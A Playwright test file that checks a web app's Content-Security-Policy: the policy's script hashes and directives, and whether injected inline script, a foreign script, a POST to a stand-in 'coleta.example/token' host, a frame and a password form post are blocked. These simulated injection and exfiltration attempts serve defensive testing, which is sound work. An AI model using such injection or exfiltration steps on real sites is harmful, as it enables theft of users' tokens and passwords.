import { test, expect, topScreen } from './fixtures';

// Every browser test runs under the build's Content-Security-Policy and fails on any
// refusal (fixtures.ts); these check the policy itself.
test.describe('content security policy', () => {
  test('the page carries the policy built from the settings and starts under it', async ({ page }) => {
    await page.goto('/');
    await expect(topScreen(page)).toHaveAttribute('data-screen', /OnBoardingScreen|SignInScreen/);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // The test build's back-end and tiles are the page's own origin; its payment gateway is
    // the stand-in under its other name, on any worker's port, whose dialler and mail links go out.
    expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/]+=*'( 'sha256-[A-Za-z0-9+/]+=*')*;/);
    // Each inline script of the page (the start script's preloads and its start) is allowed by its own hash, and nothing else.
    const hashes = await page.evaluate(async () => {
      const inline = [...document.querySelectorAll('script:not([src])')].map((s) => s.textContent ?? '');
      const digests = await Promise.all(inline.map((t) => crypto.subtle.digest('SHA-256', new TextEncoder().encode(t))));
      return digests.map((d) => `'sha256-${btoa(String.fromCharCode(...new Uint8Array(d)))}'`);
    });
    expect(hashes.length).toBeGreaterThan(0);
    expect(policy).toContain(`script-src 'self' ${hashes.join(' ')};`);
    expect(policy).toContain("connect-src 'self' data: blob:;");
    expect(policy).toContain("frame-src 'self' http://localhost:* tel: mailto:;");
    expect(policy).toContain("form-action 'none'");
    // The policy comes before every script and style sheet of the page.
    expect(await page.evaluate(() => document.head.firstElementChild?.nextElementSibling?.getAttribute('http-equiv'))).toBe(
      'Content-Security-Policy',
    );
  });

  test('injected code, foreign connections, frames and form posts are refused', async ({ page, cspViolations }) => {
    await page.goto('/');
    await expect(topScreen(page)).toHaveAttribute('data-screen', /OnBoardingScreen|SignInScreen/);
    const outcome = await page.evaluate(async () => {
      const w = window as { __ran?: string };
      const inline = document.createElement('script');
      inline.textContent = 'window.__ran = "inline"';
      document.head.append(inline);
      const foreignScript = await new Promise<string>((resolve) => {
        const s = document.createElement('script');
        s.src = 'https://cdn.coleta.example/x.js';
        s.onload = () => resolve('loaded');
        s.onerror = () => resolve('refused');
        document.head.append(s);
      });
      const fetched = await fetch('https://coleta.example/token', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'refused',
      );
      const frame = document.createElement('iframe');
      frame.src = 'https://pagamento.coleta.example/';
      document.body.append(frame);
      const form = document.createElement('form');
      form.action = 'https://coleta.example/senha';
      form.method = 'post';
      document.body.append(form);
      form.submit();
      await new Promise((r) => setTimeout(r, 300));
      frame.remove();
      form.remove();
      return { ran: w.__ran ?? null, foreignScript, fetched };
    });
    expect(outcome).toEqual({ ran: null, foreignScript: 'refused', fetched: 'refused' });
    await expect.poll(() => new Set(cspViolations.map((v) => v.split(' ')[0]))).toEqual(
      new Set(['script-src-elem', 'connect-src', 'frame-src', 'form-action']),
    );
    cspViolations.splice(0);
    // Nothing left the app: the refused form post did not navigate.
    expect(await page.evaluate(() => [location.pathname, document.querySelector('.screen--top')?.getAttribute('data-screen')])).toEqual([
      '/',
      expect.stringMatching(/OnBoardingScreen|SignInScreen/),
    ]);
  });
});
